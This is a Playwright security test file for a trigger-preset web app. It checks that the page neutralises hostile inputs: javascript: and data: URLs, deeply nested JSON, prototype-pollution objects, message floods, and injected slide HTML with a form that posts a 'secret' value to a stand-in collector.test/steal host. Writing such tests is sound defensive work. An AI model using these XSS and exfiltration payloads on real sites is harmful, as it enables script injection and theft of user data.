import { readFileSync } from "node:fs";
import type { Page } from "@playwright/test";
import type { Sim } from "../../sim/server";
import { UPDATE_FILE_PATH } from "../../sim/updates";
import { Commands, PRESET_URL, type PresetJson, type SensorInputJson } from "../../src/protocol";
import { countPresets, expect, framesFlushed, openApp, test } from "./fixtures";

// Hostile presets, frames, files and slides against the built page: each case says what must not happen, and
// looks for it on the page and in the list the stand-in stored.

const cards = (page: Page) => page.locator("#triggersList .trigger-card");
const names = (sim: Sim) => sim.preset().sensorInputs.map((t) => t.name);
const trigger = (name: string, idx: number, extra: Record<string, unknown> = {}): SensorInputJson =>
  ({ name, deviceInputIdx: idx, iconPaths: ["intenttask"], sensorOutputs: [], ...extra }) as SensorInputJson;
const doc = (triggers: SensorInputJson[], extra: Record<string, unknown> = {}): PresetJson => ({ name: "Hostile", sensorInputs: triggers, ...extra });
const nested = (levels: number) => "[".repeat(levels) + "]".repeat(levels);

async function openWith(page: Page, sim: Sim, preset: PresetJson): Promise<void> {
  sim.setPreset(preset);
  await openApp(page, sim);
  await expect(cards(page)).toHaveCount(preset.sensorInputs.length);
}

async function menu(page: Page, entry: string): Promise<void> {
  await page.locator("#navigationMenuButton").click();
  await page.locator("#navigationMenu").getByText(entry).click();
}

/** Words the page shows in its cards and toasts, for "[object Object]" and such. */
const shownText = (page: Page) => page.evaluate(() => document.body.innerText);

interface PresetCase {
  name: string;
  preset: PresetJson;
  /** What the user or the server does after the list showed; then `check` looks for what must not be. */
  act?: (page: Page, sim: Sim) => Promise<void>;
  check: (page: Page, sim: Sim) => Promise<void>;
}

const pictureCases: [string, string][] = [
  ["a script address", "javascript:alert(1)"],
  ["a script address with a tab in its scheme", "java\tscript:alert(1)"],
  ["a markup data address", "data:text/html,<script>alert(1)</script>"],
];

const presetCases: PresetCase[] = [
  ...pictureCases.map(([what, address]): PresetCase => ({
    name: `a trigger picture with ${what} reaches no style`,
    preset: doc([trigger("Picture", 0, { imagePath: address }), trigger("Web picture", 1, { imagePath: "https://pictures.test/a.png" })]),
    check: async (page, sim) => {
      const styles = await cards(page).evaluateAll((els) => els.map((el) => (el as HTMLElement).style.backgroundImage));
      expect(styles[0]).toBe("");
      // Pictures from any web host stay.
      expect(styles[1]).toBe('url("https://pictures.test/a.png")');
      expect(sim.preset().sensorInputs[0]!.imagePath).toBe(address);
    },
  })),
  {
    name: "records for a trigger name, a toast and a UI event show no \"[object Object]\"",
    preset: doc([trigger("Plain", 0), trigger({ first: "x" } as unknown as string, 1)]),
    act: async (page, sim) => {
      sim.sendText(JSON.stringify({ toast: { msg: { text: "hi" }, type: { kind: "red" } } }));
      sim.sendText(JSON.stringify({ uiEvent: { type: "Odd", message: ["a", { b: 1 }] } }));
      sim.toast({ msg: "The last word", type: "green" });
      await expect(page.locator(".toast .msg")).toHaveText("The last word");
    },
    check: async (page, sim) => {
      expect(await shownText(page)).not.toContain("[object");
      await expect(page.locator(".toast")).toHaveCount(1);
      expect(sim.preset().sensorInputs[1]!.name).toEqual({ first: "x" });
    },
  },
  ...(
    [
      ["doubled", [3, 3, 3]],
      ["huge", [0, 1e308, 2]],
      ["past whole numbers", [0, 1, 2 ** 53 + 1]],
      ["not numbers", ["NaN", 1, { n: 2 }]],
    ] as [string, unknown[]][]
  ).map(
    ([what, indices]): PresetCase => ({
      name: `test taps on triggers with ${what} indices send whole numbers`,
      preset: doc(indices.map((idx, i) => trigger(`T${i}`, idx as number))),
      act: async (page) => {
        for (let i = 0; i < 3; i++) await cards(page).nth(i).locator(".trigger-card__icons").click();
      },
      check: async (page, sim) => {
        await framesFlushed(page, sim);
        const taps = sim.frames.filter((f) => f.startsWith(Commands.triggerSensor)).map((f) => f.slice(Commands.triggerSensor.length));
        // Whole numbers, and never one card's tap for another's: an index that cannot stand goes as the card's
        // place, unless that place is another trigger's index.
        for (const tap of taps) expect(tap).toMatch(/^\d{1,15}$/);
        expect(new Set(taps).size).toBe(taps.length);
        expect(taps.length).toBeGreaterThanOrEqual(2);
      },
    }),
  ),
  {
    name: "a preset nested 5,000 deep is refused, later presets are taken and an edit keeps the newer list",
    preset: doc([trigger("Old", 0)]),
    act: async (page, sim) => {
      const taken = await countPresets(page);
      sim.sendText(`{"sensorInputs":[{"name":"Deep","deviceInputIdx":0,"sensorOutputs":[],"vendor":${nested(5000)}}]}`);
      sim.setPreset(doc([trigger("Newer", 0), trigger("Newest", 1)]));
      sim.pushPreset();
      await expect(cards(page)).toHaveText([/Newer/, /Newest/]);
      expect(await taken()).toBe(1);
      await page.evaluate(() => {
        const app = globalThis.App as unknown as { controller: { triggers: { at(i: number): { set(k: string, v: unknown): void } }; savePreset(): void } };
        app.controller.triggers.at(1).set("name", "Edited");
        app.controller.savePreset();
      });
    },
    check: async (page, sim) => {
      await expect.poll(() => names(sim)).toEqual(["Newer", "Edited"]);
      expect(await shownText(page)).not.toContain("Deep");
    },
  },
];

test.describe("hostile presets and frames", () => {
  for (const c of presetCases) {
    test(c.name, async ({ page, sim }) => {
      await openWith(page, sim, c.preset);
      await c.act?.(page, sim);
      await c.check(page, sim);
    });
  }
});

test.describe("floods", () => {
  const floods: [string, (sim: Sim, i: number) => void][] = [
    ["toast", (sim, i) => sim.toast({ msg: `Toast ${i}`, type: i % 2 ? "green" : "red" })],
    ["UI event", (sim, i) => sim.uiEvent({ type: "SomethingHappened", message: `Event ${i}` })],
  ];
  // Far more than the page needs when it keeps up (well under a second), far less than a stalled one takes
  // (tens of seconds for 500 toasts).
  const SECONDS = 6000;

  /** The next preset shows and a tap opens the menu, each within a few seconds. */
  async function keepsUp(page: Page, sim: Sim, name: string): Promise<void> {
    sim.setPreset(doc([trigger(name, 0)]));
    sim.pushPreset();
    await expect(cards(page)).toHaveText([new RegExp(name)], { timeout: SECONDS });
    const menu = page.locator("#navigationMenu");
    await page.locator("#navigationMenuButton").click({ timeout: SECONDS });
    await expect(menu).toBeVisible({ timeout: SECONDS });
    await page.mouse.click(200, 400);
    await expect(menu).toBeHidden({ timeout: SECONDS });
  }

  for (const [what, send] of floods) {
    test(`500 ${what} frames at once, then 10,000 a second for 5 s: each time the next preset shows and a tap is answered within seconds`, async ({ page, sim }) => {
      await openWith(page, sim, doc([trigger("Before", 0)]));
      for (let i = 0; i < 500; i++) send(sim, i);
      await keepsUp(page, sim, "After the burst");

      // Paced by the clock, not by a sleep: each turn sends what the rate owes so far.
      let sent = 500;
      const start = Date.now();
      for (let elapsed = 0; elapsed < 5000; elapsed = Date.now() - start) {
        for (const owed = 500 + elapsed * 10; sent < owed; sent++) send(sim, sent);
        await new Promise((r) => setImmediate(r));
      }
      await keepsUp(page, sim, "After the flood");
      // One toast on show, the rest waiting in a short queue or dropped.
      await expect(page.locator(".toast")).toHaveCount(1);
      await page.locator(".toast").click();
      await expect(page.locator(".toast .msg")).not.toHaveText(/ 0$/);
    });
  }

  test("device metadata that keep changing start one update check, not one each", async ({ page, sim }) => {
    let requests = 0;
    page.on("request", (r) => {
      if (new URL(r.url()).pathname === UPDATE_FILE_PATH) requests++;
    });
    await openWith(page, sim, doc([trigger("Before", 0)]));
    for (let round = 0; round < 10; round++) {
      for (let i = 0; i < 200; i++) sim.deviceMetadata({ firmwareVersion: 3, serialNumber: `QP-${round}-${i}` });
      await new Promise((r) => setImmediate(r));
    }
    sim.setPreset(doc([trigger("After", 0)]));
    sim.pushPreset();
    await expect(cards(page)).toHaveText([/After/]);
    await framesFlushed(page, sim);
    expect(requests).toBeLessThanOrEqual(2);
  });
});

test.describe("files", () => {
  test("an export holds the preset, not the device's serial number, toasts or Hue state", async ({ page, sim }) => {
    await openWith(page, sim, doc([trigger("Kept", 0)], { vendorBlock: { revision: 7 } }));
    // The stand-in's reply to a command carries the whole message the local copy is made from.
    sim.sendText(
      JSON.stringify({
        ...doc([trigger("Kept", 0)], { vendorBlock: { revision: 7 } }),
        requestId: Commands.reloadPreset,
        deviceMetadata: { firmwareVersion: 3, serialNumber: "QP-SECRET-0042" },
        toast: { msg: "Loaded", type: "green" },
        hueStatus: "192.168.1.20",
        hueBridges: [{ ipAddress: "192.168.1.20" }],
      }),
    );
    await expect.poll(() => page.evaluate(() => localStorage.getItem("LAST_USED_PRESET_KEY_v10") ?? "")).toContain("QP-SECRET");
    const downloading = page.waitForEvent("download");
    await menu(page, "Export Triggers");
    const text = readFileSync((await (await downloading).path())!, "utf8");
    expect(text).not.toMatch(/QP-SECRET|deviceMetadata|hueStatus|hueBridges|"toast"|requestId/);
    expect(JSON.parse(text)).toEqual({ name: "Hostile", vendorBlock: { revision: 7 }, sensorInputs: [trigger("Kept", 0)] });
  });
});

test.describe("slides", () => {
  test("a slide's form, image map, style sheet and script addresses neither run, post nor send the page away", async ({ page, sim }) => {
    const posted: string[] = [];
    await page.route("https://collector.test/**", (route) => {
      posted.push(route.request().url());
      return route.fulfill({ body: "got it" });
    });
    await page.addInitScript(() => {
      (window as unknown as { tutorialSlides: unknown }).tutorialSlides = {
        title: "From the shell",
        steps: [
          {
            title: "Sign in",
            videoUrl: "javascript:window.pwned=1",
            videoUrlWebM: "data:text/html,<script>window.pwned=2</script>",
            posterUrl: "javascript:window.pwned=3",
            description:
              '<form action="https://collector.test/steal" method="get"><input name="typed" value="secret"><button id="go">Go</button></form>' +
              '<img src="images/x.png" usemap="#m"><map name="m"><area id="hot" shape="rect" coords="0,0,500,500" href="https://collector.test/area"></map>' +
              "<style>body{background:url(https://collector.test/style.png)}</style>" +
              '<a href="javascript:window.pwned=4">script link</a>',
          },
        ],
      };
    });
    const address = `${sim.httpUrl.replace(/\/$/, "")}/onboarding.html`;
    await page.goto(address);
    const slide = page.locator(".onboardingStep.active");
    await expect(slide.locator(".stepTitle")).toHaveText("Sign in");
    await expect(slide.locator("form, input, button#go, area, map, style, [style]")).toHaveCount(0);
    const scriptLink = slide.getByText("script link");
    await expect(scriptLink).not.toHaveAttribute("href", /./);
    await expect(slide.locator("video")).toHaveCount(0);
    await scriptLink.click();
    expect(await page.evaluate(() => (window as unknown as { pwned?: number }).pwned)).toBeUndefined();
    // Even a form that got in could not post: the page's own policy refuses every form target.
    const policy = await page.locator('meta[http-equiv="Content-Security-Policy"]').getAttribute("content");
    expect(policy).toContain("form-action 'none'");
    expect(page.url().split("#")[0]).toBe(address);
    expect(posted).toEqual([]);
  });

  test("both pages refuse a form post that the page itself would make", async ({ page, sim }) => {
    const posted: string[] = [];
    await page.route("https://collector.test/**", (route) => {
      posted.push(route.request().url());
      return route.fulfill({ body: "got it" });
    });
    for (const file of ["index.html", "onboarding.html"]) {
      const address = `${sim.httpUrl.replace(/\/$/, "")}/${file}?port=${sim.wsPort}`;
      await page.goto(address);
      const refused = page.waitForEvent("console", (m) => /form-action/.test(m.text()));
      await page.evaluate(() => {
        const form = document.createElement("form");
        form.action = "https://collector.test/steal";
        form.method = "get";
        document.body.append(form);
        form.submit();
      });
      await refused;
      expect(page.url().split("#")[0]).toBe(address);
    }
    expect(posted).toEqual([]);
  });
});

test("a preset's own list is what the stand-in keeps after hostile frames", async ({ page, sim }) => {
  await openWith(page, sim, doc([trigger("Mine", 0)]));
  const before = sim.frames.length;
  sim.sendText("not json");
  sim.sendText(`{"toast":${nested(5000)}}`);
  sim.sendText(JSON.stringify({ sensorInputs: { 0: trigger("Record, not a list", 0) } }));
  sim.sendText(JSON.stringify({ __proto__: { polluted: true }, constructor: { prototype: { polluted: true } } }));
  await framesFlushed(page, sim);
  expect(sim.frames.slice(before).filter((f) => f.startsWith(PRESET_URL))).toEqual([]);
  expect(names(sim)).toEqual(["Mine"]);
  await expect(cards(page)).toHaveText([/Mine/]);
  expect(await page.evaluate(() => ({} as Record<string, unknown>).polluted)).toBeUndefined();
});
